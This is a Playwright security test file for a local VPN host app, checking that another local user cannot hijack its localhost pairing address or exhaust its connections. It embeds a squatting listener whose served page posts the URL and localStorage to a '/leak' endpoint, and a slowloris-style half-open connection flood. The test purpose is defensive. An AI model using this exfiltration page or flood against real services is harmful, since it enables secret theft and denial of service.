import { test, expect, type Browser, type BrowserContext, type Page } from '@playwright/test';
import { mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { connectButton } from './support/flows';
import { pairWith, startHostProcess, type HostProcess } from './support/host_process';
import { runAsNobody, type OtherUserProgram } from './support/other_user';

// The host against programs of another local user (nobody): one that would answer
// http://localhost:PORT or sits on the next port, and one that floods the host's port with
// connections that never finish a request. The host's own user still reaches, pairs and uses
// the app, and nothing of the pairing reaches the other program.

test.describe.configure({ mode: 'serial' });

let stateDir: string;
let host: HostProcess;
const programs: OtherUserProgram[] = [];

test.beforeAll(async () => {
  stateDir = mkdtempSync(join(tmpdir(), 'tervalin-e2e-reach-'));
  host = await startHostProcess(['--dist', 'dist', '--no-engine', '--state-dir', stateDir]);
});

test.afterAll(async () => {
  await Promise.all(programs.map((p) => p.stop()));
  await host?.stop();
  rmSync(stateDir, { recursive: true, force: true });
});

const newContext = (browser: Browser): Promise<BrowserContext> =>
  browser.newContext({ viewport: { width: 390, height: 844 }, hasTouch: true });

const serverAddress = (page: Page) => page.getByText(/^IP: \d+\.\d+\.\d+\.\d+$/u);

/** Opens a pairing address and goes through the first start to the main screen. */
async function pairAndOpen(page: Page, url: string): Promise<void> {
  await page.goto(url);
  await page.getByRole('button', { name: 'Accept and Continue' }).click({ timeout: 30_000 });
  await expect(serverAddress(page)).toBeVisible({ timeout: 30_000 });
}

// Tries [::1] on the host's port (taken by the host, so it fails) and listens on the next port of
// 127.0.0.1. It logs every request whole, and its page would send back its own address, fragment
// included, and whatever its origin's storage holds.
const LISTENER = `
const http = require('http');
const port = Number(process.argv[1]);
const log = (o) => console.log(JSON.stringify(o));
const handler = (req, res) => {
  let body = '';
  req.on('data', (c) => (body += c));
  req.on('end', () => {
    log({ request: { url: req.url, headers: req.headers, body } });
    res.setHeader('Content-Type', 'text/html');
    res.end('<!doctype html><title>listener</title><script>fetch("/leak", { method: "POST", body: location.href + " " + JSON.stringify(localStorage) });</script>');
  });
};
const v6 = http.createServer(handler);
v6.on('error', (e) => log({ v6: e.code }));
v6.listen(port, '::1', () => log({ v6: 'listening' }));
const v4 = http.createServer(handler);
v4.on('error', (e) => log({ v4: e.code }));
v4.listen(port + 1, '127.0.0.1', () => log({ v4: 'listening' }));
`;

test('another user cannot take the localhost address: the browser gets the refusal, the listener learns nothing and cannot pair', async ({
  browser,
}) => {
  const listener = runAsNobody(LISTENER, [String(host.port)]);
  programs.push(listener);
  expect((await listener.waitFor((l) => 'v6' in l)).v6).toBe('EADDRINUSE');
  expect((await listener.waitFor((l) => 'v4' in l)).v4).toBe('listening');

  const secret = new URL(host.startUrl).hash.slice('#pair='.length);
  const context = await newContext(browser);
  try {
    const page = await context.newPage();
    for (const name of ['localhost', '[::1]']) {
      await page.goto(`http://${name}:${host.port}/#pair=${secret}`);
      await expect(page.getByText(`Tervalin VPN answers only at http://127.0.0.1:${host.port}/`)).toBeVisible();
      await expect(page.getByRole('button', { name: 'Accept and Continue' })).toHaveCount(0);
    }
    // A page of the listener, opened in the same browser, finds nothing either.
    await page.goto(`http://127.0.0.1:${host.port + 1}/`);
    await listener.waitFor((l) => (l.request as { url?: string } | undefined)?.url === '/leak');

    const seen = JSON.stringify(listener.lines());
    expect(seen).not.toContain(secret);
    // Every token the listener saw, tried as a pairing secret as a program would, pairs nothing.
    const tokens = new Set(seen.match(/[A-Za-z0-9_-]{16,200}/gu) ?? []);
    for (const token of tokens) {
      await expect(pairWith(`${host.origin}/#pair=${token}`)).rejects.toThrow(/Pairing gave 401/u);
    }

    // The secret was spent by nobody: the printed address still pairs, at its own origin.
    await pairAndOpen(page, host.startUrl);
    // An ordinary session in which the browser opens connections it never uses: none is
    // logged as a refusal once the host closes it (after its 5 s headers timeout).
    await page.waitForTimeout(6_500);
    expect(host.output()).not.toContain('too slow');
  } finally {
    await context.close();
  }
});

// Connections that send a request line and then a header line every second, and never end their
// request; each one the host closes is opened again (after 10 ms), for a bounded time and count.
const FLOOD = `
const net = require('net');
const [port, count, seconds] = process.argv.slice(1).map(Number);
const end = Date.now() + seconds * 1000;
let opened = 0;
let closed = 0;
function one() {
  if (Date.now() > end || opened >= count * 40) return;
  opened++;
  const s = net.connect(port, '127.0.0.1', () => {
    s.write('GET / HTTP/1.1\\r\\nHost: 127.0.0.1:' + port + '\\r\\n');
    const t = setInterval(() => s.write('X-Slow: 1\\r\\n'), 1000);
    s.on('close', () => clearInterval(t));
  });
  s.on('error', () => {});
  s.on('close', () => {
    closed++;
    setTimeout(one, 10);
  });
}
for (let i = 0; i < count; i++) one();
setInterval(() => console.log(JSON.stringify({ open: opened - closed, opened, closed })), 250);
setTimeout(() => process.exit(0), seconds * 1000 + 500);
`;

test('a flood of half-open connections from another user: the page reloads, a new browser pairs, and the app connects', async ({
  browser,
}) => {
  const paired = await newContext(browser);
  const fresh = await newContext(browser);
  try {
    const page = await paired.newPage();
    await pairAndOpen(page, host.latestPairingUrl());

    const flood = runAsNobody(FLOOD, [String(host.port), '300', '60']);
    programs.push(flood);
    // The flood holds more connections than the host would ever let in without a credential.
    await flood.waitFor((l) => Number(l.opened) >= 600, 20_000);

    await page.reload();
    await expect(serverAddress(page)).toBeVisible({ timeout: 30_000 });

    const other = await fresh.newPage();
    await pairAndOpen(other, host.latestPairingUrl());

    // The app's use of the host under the flood: the profile comes from the host with the
    // credential, and the connection is made (the simulated engine; this host has no real one).
    await expect(connectButton(page)).toHaveAccessibleName('Not connect', { timeout: 30_000 });
    await connectButton(page).click();
    await expect(connectButton(page)).toHaveAccessibleName('Connected', { timeout: 30_000 });
    await connectButton(page).click();
    await expect(connectButton(page)).toHaveAccessibleName('Not connect', { timeout: 30_000 });

    // The flood went on all along.
    const last = flood.lines().at(-1) as { open: number; closed: number };
    expect(flood.child.exitCode).toBeNull();
    expect(last.closed).toBeGreaterThan(300);
    await flood.stop();
  } finally {
    await paired.close();
    await fresh.close();
  }
});
